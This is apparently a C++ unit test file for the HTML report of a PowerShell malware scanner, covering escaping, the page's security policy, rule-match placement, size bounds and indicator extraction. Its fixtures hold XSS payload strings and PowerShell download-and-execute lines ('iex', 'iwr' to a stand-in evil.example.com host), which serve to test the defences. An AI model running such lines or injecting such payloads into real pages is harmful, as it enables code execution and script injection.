// The HTML report's page: what reaches it from an input stays data, the policy forbids the
// network, and each input's detail carries its texts, matches, layers, raw lines and indicators
// within the page's bounds.
#include "tools/report_html.h"

#include <gtest/gtest.h>
#include <openssl/evp.h>

#include <regex>
#include <string>
#include <vector>

#include "tools/decode.h"
#include "tools/report_page.h"

namespace amsiscan::report {
namespace {

using nlohmann::json;


json Record(const std::string& path, const std::string& status, json matches = json::array(), uint64_t rawLines = 0) {
    return {{"path", path},         {"bytes", 10},          {"encoding", "utf-8"},
            {"status", status},     {"code", "RES_OK"},     {"matches", matches},
            {"deep_length", 1},     {"normalized_length", 1},
            {"deep_stats", {{"rawLines", rawLines}, {"evaluated", 2}, {"decodedPayloads", 1}, {"deepestPayloadLevel", 1}, {"flags", 0}}}};
}

InputTexts Texts(const std::string& content, const std::string& normalized, const std::string& deep) {
    InputTexts t;
    t.present = true;
    t.content = Utf8ToUtf16(content);
    t.normalized = normalized;
    t.deep = deep;
    return t;
}

// The JSON inside <script type="application/json" id="ID">.
json DataBlock(const std::string& page, const std::string& id) {
    std::string open = "<script type=\"application/json\" id=\"" + id + "\">";
    size_t begin = page.find(open);
    if (begin == std::string::npos) return nullptr;
    begin += open.size();
    return json::parse(page.substr(begin, page.find("</script>", begin) - begin));
}

std::string Base64Sha256(const std::string& text) {
    unsigned char digest[EVP_MAX_MD_SIZE], out[128];
    unsigned int length = 0;
    EVP_Digest(text.data(), text.size(), digest, &length, EVP_sha256(), nullptr);
    int n = EVP_EncodeBlock(out, digest, static_cast<int>(length));
    return std::string(reinterpret_cast<char*>(out), static_cast<size_t>(n));
}

size_t Count(const std::string& text, const std::string& what) {
    size_t n = 0;
    for (size_t at = text.find(what); at != std::string::npos; at = text.find(what, at + 1)) ++n;
    return n;
}

TEST(ReportHtmlTest, HostileTextsStayInsideTheirDataBlocks) {
    const std::string hostile =
        "</script><script>alert(1)</script></textarea><img src=x onerror=alert(1)><!-- "
        "<a href=\"javascript:alert(1)\">x</a> & \xE2\x80\xA8 \xE2\x80\xA9 \xFF";
    HtmlReport report;
    report.Add(Record(hostile, hostile), Texts(hostile, hostile, hostile + "\n"), {}, Check{"changed", {hostile}}, nullptr);
    std::string page = report.Page(RunInfo{"scan", hostile, "", 1.0, std::nullopt});

    // The only ends of script elements are those of the page's own three, the only markup the
    // page's own: nothing from the input opens an element, a comment or a line break for a script.
    EXPECT_EQ(Count(page, "</script"), 3u);
    EXPECT_EQ(Count(page, "<script"), 3u);
    EXPECT_EQ(page.find("<img"), std::string::npos);
    EXPECT_EQ(page.find("</textarea"), std::string::npos);
    EXPECT_EQ(page.find("<!--"), std::string::npos);
    EXPECT_EQ(page.find("<a "), std::string::npos);
    EXPECT_EQ(page.find("\xE2\x80\xA8"), std::string::npos);
    EXPECT_EQ(page.find("\xE2\x80\xA9"), std::string::npos);

    // The data reads back as the same text (the invalid byte as U+FFFD).
    json index = DataBlock(page, "report-index");
    json detail = DataBlock(page, "input-0");
    std::string expected = hostile.substr(0, hostile.size() - 1) + "\xEF\xBF\xBD";
    EXPECT_EQ(index["inputs"][0]["path"], expected);
    EXPECT_EQ(index["inputs"][0]["status"], expected);
    EXPECT_EQ(detail["views"]["content"]["text"], expected);
    EXPECT_EQ(detail["check"]["notes"][0], expected);
}

TEST(ReportHtmlTest, PolicyAllowsOnlyThePagesOwnStyleAndScript) {
    HtmlReport report;
    std::string page = report.Page(RunInfo{"scan", "", "", std::nullopt, std::nullopt});
    std::smatch m;
    ASSERT_TRUE(std::regex_search(page, m, std::regex("http-equiv=\"Content-Security-Policy\" content=\"([^\"]*)\"")));
    std::string policy = m[1];
    for (const char* directive : {"default-src 'none'", "connect-src 'none'", "img-src 'none'", "font-src 'none'",
                                  "form-action 'none'", "base-uri 'none'", "frame-src 'none'", "object-src 'none'"})
        EXPECT_NE(policy.find(directive), std::string::npos) << directive;
    EXPECT_EQ(policy.find("unsafe-inline"), std::string::npos);
    EXPECT_NE(policy.find("script-src 'sha256-" + Base64Sha256(kReportScript) + "'"), std::string::npos);
    EXPECT_NE(policy.find("style-src 'sha256-" + Base64Sha256(kReportCss) + "'"), std::string::npos);
    // The policy stands before anything it governs, and the page names no other address.
    EXPECT_LT(page.find("Content-Security-Policy"), page.find("<style"));
    std::string withoutNamespace = std::regex_replace(page, std::regex("http://www\\.w3\\.org/2000/svg"), "");
    EXPECT_EQ(withoutNamespace.find("http://"), std::string::npos);
    EXPECT_EQ(withoutNamespace.find("https://"), std::string::npos);
    EXPECT_EQ(withoutNamespace.find("//fonts"), std::string::npos);
}

TEST(ReportHtmlTest, MatchesArePlacedInTheViewTheyMatchedIn) {
    // "é" takes two bytes of the deep text but one position; the content is UTF-16LE.
    std::string deep = "iex {\n    \xC3\xA9 net.webclient \n}\n";
    json matches = json::array({{{"rule", "R"}, {"tags", {"t"}}, {"file", "deep"}},
                                {{"rule", "R"}, {"tags", {"t"}}, {"file", "content"}},
                                // The form a scan's JSON will carry: places in the record itself.
                                {{"rule", "S"},
                                 {"tags", json::array()},
                                 {"file", "normalized"},
                                 {"strings", {{{"identifier", "$s"}, {"view", "normalized"}, {"offset", 2}, {"length", 3}},
                                              {{"identifier", "$s"}, {"view", "normalized"}, {"offset", 999}, {"length", 3}}}}},
                                // What scan writes: one match per rule with its views, each
                                // string naming the view it matched in (the deep view's first).
                                {{"rule", "T"},
                                 {"tags", json::array()},
                                 {"meta", {{"score", 7}}},
                                 {"file", "normalized"},
                                 {"views", {"normalized", "deep"}},
                                 {"strings", {{{"identifier", "$t"}, {"view", "deep"}, {"offset", 16}, {"length", 9}},
                                              {{"identifier", "$t"}, {"view", "normalized"}, {"offset", 0}, {"length", 1}}}}}});
    std::vector<StringHit> hits = {{"R", "$a", "deep", 13, 13}, {"R", "$a", "content", 8, 6}, {"R", "$a", "deep", 5000, 2}};
    HtmlReport report;
    report.Add(Record("p.ps1", "normalized", matches), Texts("$x = 'net'", "abcdef", deep), hits, Check{}, nullptr);
    std::string page = report.Page(RunInfo{});
    json d = DataBlock(page, "input-0");
    ASSERT_EQ(d["matches"].size(), 5u);
    EXPECT_EQ(d["matches"][0]["strings"], json::parse(R"([{"identifier":"$a","view":"deep","offset":12,"length":13}])"));
    EXPECT_EQ(d["matches"][0]["unplaced"], 1);   // past the text
    EXPECT_EQ(d["matches"][1]["strings"], json::parse(R"([{"identifier":"$a","view":"content","offset":4,"length":3}])"));
    EXPECT_EQ(d["matches"][2]["strings"], json::parse(R"([{"identifier":"$s","view":"normalized","offset":2,"length":3}])"));
    EXPECT_EQ(d["matches"][2]["unplaced"], 1);
    EXPECT_EQ(d["matches"][3]["view"], "normalized");
    EXPECT_EQ(d["matches"][3]["strings"], json::parse(R"([{"identifier":"$t","view":"normalized","offset":0,"length":1}])"));
    EXPECT_EQ(d["matches"][4]["view"], "deep");
    EXPECT_EQ(d["matches"][4]["meta"], json::parse(R"({"score":7})"));
    EXPECT_EQ(d["matches"][0]["meta"], json::object());
    EXPECT_EQ(d["matches"][4]["strings"], json::parse(R"([{"identifier":"$t","view":"deep","offset":15,"length":9}])"));
    EXPECT_EQ(DataBlock(page, "report-index")["inputs"][0]["matches"],
              json::parse(R"([["R","deep"],["R","content"],["S","normalized"],["T","normalized"],["T","deep"]])"));
    EXPECT_EQ(d["layers"], json::parse(R"([{"label":"iex","depth":1,"open":0,"close":2,"closed":true}])"));
    // The indicator of the deep text, with its line and position.
    ASSERT_EQ(d["indicators"].size(), 0u) << "net.webclient is a .NET name, not a domain";
}

// Two files' rules of one name match in one view: asked to, the report names each by its
// namespace and places each one's own strings; a record without namespaces keeps the bare name.
TEST(ReportHtmlTest, RulesOfSeveralNamespacesAreNamedByNamespace) {
    const std::string deep = "alpha beta\n";
    json matches = json::array({{{"rule", "Same"}, {"tags", json::array()}, {"file", "deep"}, {"namespace", "a.yar"}},
                                {{"rule", "Same"}, {"tags", json::array()}, {"file", "deep"}, {"namespace", "sub/b.yar"}},
                                {{"rule", "Plain"}, {"tags", json::array()}, {"file", "deep"}}});
    std::vector<StringHit> hits = {{"a.yar:Same", "$a", "deep", 0, 5}, {"sub/b.yar:Same", "$b", "deep", 6, 4}};
    HtmlReport report;
    report.NameRulesByNamespace(true);
    report.Add(Record("p.ps1", "normalized", matches), Texts("x", "x", deep), hits, Check{}, nullptr);
    std::string page = report.Page(RunInfo{});
    json d = DataBlock(page, "input-0");
    ASSERT_EQ(d["matches"].size(), 3u);
    EXPECT_EQ(d["matches"][0]["rule"], "a.yar:Same");
    EXPECT_EQ(d["matches"][0]["strings"], json::parse(R"([{"identifier":"$a","view":"deep","offset":0,"length":5}])"));
    EXPECT_EQ(d["matches"][1]["rule"], "sub/b.yar:Same");
    EXPECT_EQ(d["matches"][1]["strings"], json::parse(R"([{"identifier":"$b","view":"deep","offset":6,"length":4}])"));
    EXPECT_EQ(d["matches"][2]["rule"], "Plain");
    EXPECT_EQ(DataBlock(page, "report-index")["inputs"][0]["matches"],
              json::parse(R"([["a.yar:Same","deep"],["sub/b.yar:Same","deep"],["Plain","deep"]])"));

    // Not asked (the rules have one namespace): the bare names, hits named so.
    HtmlReport bare;
    bare.Add(Record("p.ps1", "normalized", matches), Texts("x", "x", deep), {{"Same", "$a", "deep", 0, 5}}, Check{},
             nullptr);
    json b = DataBlock(bare.Page(RunInfo{}), "input-0");
    ASSERT_EQ(b["matches"].size(), 3u);
    EXPECT_EQ(b["matches"][0]["rule"], "Same");
    EXPECT_EQ(b["matches"][1]["rule"], "Same");
    EXPECT_EQ(b["matches"][0]["strings"].size(), 1u);
}

TEST(ReportHtmlTest, TextsAreBoundedPerViewAndOverTheWholePage) {
    Limits limits;
    limits.perView = 8 * 1024;
    limits.total = 4 * 1024 * 1024;
    HtmlReport report(limits);
    std::string big(20000, 'a');
    for (int i = 0; i < 400; ++i) report.Add(Record("in" + std::to_string(i), "normalized"), Texts(big, big, big), {}, Check{}, nullptr);
    std::string page = report.Page(RunInfo{});
    json first = DataBlock(page, "input-0");
    // Cut at the bound, the normalized text equal to the deep one given once.
    EXPECT_EQ(first["shownUpTo"], 8192);
    EXPECT_EQ(first["views"]["content"]["shown"], 8192);
    EXPECT_EQ(first["views"]["content"]["total"], 20000);
    EXPECT_EQ(first["views"]["deep"]["text"].get<std::string>().size(), 8192u);
    EXPECT_EQ(first["views"]["normalized"]["sameAs"], "deep");
    EXPECT_FALSE(first["views"]["normalized"].contains("text"));
    // 16 KiB an input while more than 2 MiB of the cap is left, then less, never under 4 KiB,
    // and none once the cap is used up, each input saying why.
    json later = DataBlock(page, "input-200");
    EXPECT_LT(later["shownUpTo"].get<size_t>(), 8192u);
    EXPECT_GE(later["shownUpTo"].get<size_t>(), 4096u);
    json last = DataBlock(page, "input-399");
    EXPECT_TRUE(last["views"]["content"].is_null());
    EXPECT_NE(last["omitted"].get<std::string>().find("4096 KiB"), std::string::npos);
    json index = DataBlock(page, "report-index");
    EXPECT_LE(index["textBytes"].get<size_t>(), limits.total);
    EXPECT_GT(index["textBytes"].get<size_t>(), limits.total - 16 * 1024);
    EXPECT_GE(index["textsOmitted"].get<size_t>(), 1u);
    EXPECT_EQ(index["inputs"][399]["texts"], false);
    EXPECT_EQ(index["inputs"][0]["texts"], true);
}

TEST(ReportHtmlTest, RawLinesAreMarkedOnlyWhereTheModuleSaysSo) {
    std::string source = "Write-Host 'a' ; Bad-Thing (\nWrite-Host 'b'\n";
    std::string deep = "write-host 'a' \nbad-thing ( \nwrite-host 'b' \n";
    std::vector<std::string> asked;
    RawLineProbe probe = [&](std::string_view statement) {
        asked.emplace_back(statement);
        return statement.find("Bad") != std::string_view::npos;
    };
    HtmlReport report;
    report.Add(Record("r.ps1", "refused", json::array(), 1), Texts(source, "", deep), {}, Check{}, probe);
    // Nothing to tell when the deep normalizer reports no raw line: the module is not asked.
    report.Add(Record("s.ps1", "refused", json::array(), 0), Texts(source, "", deep), {}, Check{}, probe);
    std::string page = report.Page(RunInfo{});
    json d = DataBlock(page, "input-0");
    EXPECT_EQ(d["rawLines"], json::array({1}));
    EXPECT_NE(d["rawLineNote"].get<std::string>().find("1 marked"), std::string::npos);
    ASSERT_EQ(asked.size(), 2u);   // stops once as many are marked as were reported
    EXPECT_EQ(asked[1], "Bad-Thing (");
    EXPECT_TRUE(DataBlock(page, "input-1")["rawLines"].empty());
}

TEST(ReportHtmlTest, IndicatorsListWhereTheyFirstAppearInEachView) {
    std::string content = "$u = 'http://evil.example.com/a'\n$p = 'C:\\Temp\\x.exe'\n";
    std::string deep = "iex {\n    iwr http://evil.example.com/a \n}\n";
    HtmlReport report;
    report.Add(Record("i.ps1", "normalized"), Texts(content, content, deep), {}, Check{}, nullptr);
    json d = DataBlock(report.Page(RunInfo{}), "input-0");
    ASSERT_EQ(d["indicators"].size(), 3u);
    EXPECT_EQ(d["indicators"][0]["kind"], "url");
    EXPECT_EQ(d["indicators"][0]["value"], "http://evil.example.com/a");
    json places = d["indicators"][0]["places"];
    ASSERT_EQ(places.size(), 3u);   // content, normalized, deep
    EXPECT_EQ(places[0], json::parse(R"({"view":"content","count":1,"line":0,"offset":6,"length":25})"));
    EXPECT_EQ(places[2]["view"], "deep");
    EXPECT_EQ(places[2]["line"], 1);
    EXPECT_EQ(d["indicators"][1]["kind"], "domain");
    EXPECT_EQ(d["indicators"][2]["value"], "C:\\Temp\\x.exe");
    EXPECT_EQ(d["indicators"][2]["places"][0]["line"], 1);
}

}  // namespace
}  // namespace amsiscan::report
